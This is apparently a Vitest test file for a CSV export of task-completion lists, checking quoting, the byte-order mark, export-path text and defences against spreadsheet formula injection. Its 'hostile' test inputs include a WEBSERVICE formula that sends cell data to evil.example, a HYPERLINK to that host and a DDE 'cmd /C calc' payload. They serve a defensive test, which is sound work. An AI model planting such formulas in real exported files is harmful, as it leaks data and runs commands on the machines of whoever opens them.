import { describe, expect, it } from 'vitest';
import { read, type CellObject } from 'xlsx';
import { PersonCompleteBean } from '../../../bean/person_complete_bean';
import { completionCsv, csvBytes, csvField, exportedText } from './completion_csv_logic';

const person = (evaluationUname?: string) => new PersonCompleteBean({ evaluationUname });

describe('a CSV field', () => {
  it.each([
    ['plain text stays', '张三', '张三'],
    ['an empty name stays empty', '', ''],
    ['a comma is quoted', '张三,李四', '"张三,李四"'],
    ['a quote is doubled inside quotes', '张"三"', '"张""三"""'],
    ['a line break is quoted', '张\n三', '"张\n三"'],
    ['a carriage return is quoted', '张\r三', '"张\r三"'],
    ['"=" starts a formula', '=1+1', "'=1+1"],
    ['"+" starts a formula', '+86 123', "'+86 123"],
    ['"-" starts a formula', '-2', "'-2"],
    ['"@" starts a formula', '@SUM(A1)', "'@SUM(A1)"],
    ['a guarded formula with a comma is also quoted', '=HYPERLINK("x",1)', '"\'=HYPERLINK(""x"",1)"'],
    ['a sign inside the text is harmless', '张-三', '张-三'],
  ])('%s', (_case, value, expected) => {
    expect(csvField(value)).toBe(expected);
  });

  const FORMULA_STARTS = ['=', '+', '-', '@', '\uff1d', '\uff0b', '\uff0d', '\uff20'];
  // Spaces and invisible characters an import may trim or pass over before the formula.
  const LEADING = ['', ' ', '   ', '\t', '\r', '\n', '\u00a0', '\u3000', '\ufeff', '\u200b', '\u200c', '\u200d', '\u2060', ' \u200b\t'];
  const guardedCases = FORMULA_STARTS.flatMap((start) => LEADING.map((leading) => `${leading}${start}A2&A1`));

  it.each(guardedCases)('guards %j', (value) => {
    const field = csvField(value);
    const unquoted = field.startsWith('"') ? field.slice(1, -1).replace(/""/g, '"') : field;
    expect(unquoted).toBe(`'${value}`);
  });

  it.each([' 张三', '\u3000张=三', 'A=1', '\t1+1', '＃1', '\u200b李四'])('leaves %j as it is', (value) => {
    expect(csvField(value)).toBe(value);
  });
});

describe('the saved file in a spreadsheet reader', () => {
  /** Every cell of the first sheet but the header row, read from the file's bytes. */
  function cells(bytes: Uint8Array): CellObject[] {
    const book = read(bytes, { type: 'array' });
    const sheet = book.Sheets[book.SheetNames[0]!]!;
    return Object.entries(sheet)
      .filter(([address]) => /^[A-Z]+\d+$/.test(address) && !/^[A-Z]+1$/.test(address))
      .map(([, cell]) => cell as CellObject);
  }

  const hostile = [
    '=A2&A1',
    ' =A2&A1',
    '\t=WEBSERVICE("http://evil.example/?"&A1)',
    '\u3000=HYPERLINK("http://evil.example","点击")',
    '\ufeff+1+1',
    '\u00a0-1+1',
    '\u200b@SUM(A1)',
    '＝1+1',
    "=cmd|' /C calc'!A0",
  ];

  it('reads an unguarded formula as a formula, so the check below can fail', () => {
    expect(cells(new TextEncoder().encode('姓名,状态\r\n=1+1,x\r\n')).some((cell) => cell.f !== undefined)).toBe(true);
  });

  it('finds no formula in any cell, and no cell whose text trimmed starts one', () => {
    const read = cells(csvBytes(completionCsv(hostile.map(person), [person('=1+1')])));
    expect(read).toHaveLength((hostile.length + 1) * 2);
    expect(read.filter((cell) => cell.f !== undefined)).toEqual([]);
    const names = read.filter((cell) => cell.v !== '未完成' && cell.v !== '已完成');
    expect(names.map((cell) => cell.v)).toEqual([...hostile, '=1+1'].map((name) => `'${name}`));
  });
});

describe('the completion list', () => {
  it("lists the header, those not completed, then those completed, in the lists' orders", () => {
    expect(completionCsv([person('乙'), person('甲')], [person('丙')])).toBe('姓名,状态\r\n乙,未完成\r\n甲,未完成\r\n丙,已完成\r\n');
  });

  it('is only the header for two empty lists, and an absent name is an empty field', () => {
    expect(completionCsv([], [])).toBe('姓名,状态\r\n');
    expect(completionCsv([person(undefined)], [])).toBe('姓名,状态\r\n,未完成\r\n');
  });

  it('is UTF-8 with the byte-order mark', () => {
    expect([...csvBytes('姓名')]).toEqual([0xef, 0xbb, 0xbf, 0xe5, 0xa7, 0x93, 0xe5, 0x90, 0x8d]);
  });
});

describe('where the export went', () => {
  const asked = '任务-完成情况-2024-12-05.csv';
  it.each([
    ['/storage/emulated/0/Download/任务-完成情况-2024-12-05.csv', '已导出到下载文件夹：任务-完成情况-2024-12-05.csv'],
    ['/storage/emulated/0/Download/任务-完成情况-2024-12-05 (1).csv', '已导出到下载文件夹：任务-完成情况-2024-12-05 (1).csv'],
    ['Download/任务-完成情况-2024-12-05.csv', '已导出到下载文件夹：任务-完成情况-2024-12-05.csv'],
    ['C:\\Users\\teacher\\Downloads\\任务.csv', '已导出到下载文件夹：任务.csv'],
    ['content://media/external/downloads/1234', `已导出到下载文件夹：${asked}`],
    // 38 characters show whole; one more and the middle goes, the date and the ending stay.
    [`Download/${'一'.repeat(18)}-完成情况-2024-12-05.csv`, `已导出到下载文件夹：${'一'.repeat(18)}-完成情况-2024-12-05.csv`],
    [`Download/${'一'.repeat(19)}-完成情况-2024-12-05.csv`, `已导出到下载文件夹：${'一'.repeat(17)}…-完成情况-2024-12-05.csv`],
    [`Download/𠀀${'一'.repeat(150)}-完成情况-2024-12-05 (1).csv`, `已导出到下载文件夹：𠀀${'一'.repeat(16)}…况-2024-12-05 (1).csv`],
  ])('%s: %s', (path, text) => {
    expect(exportedText(path, asked)).toBe(text);
  });
});
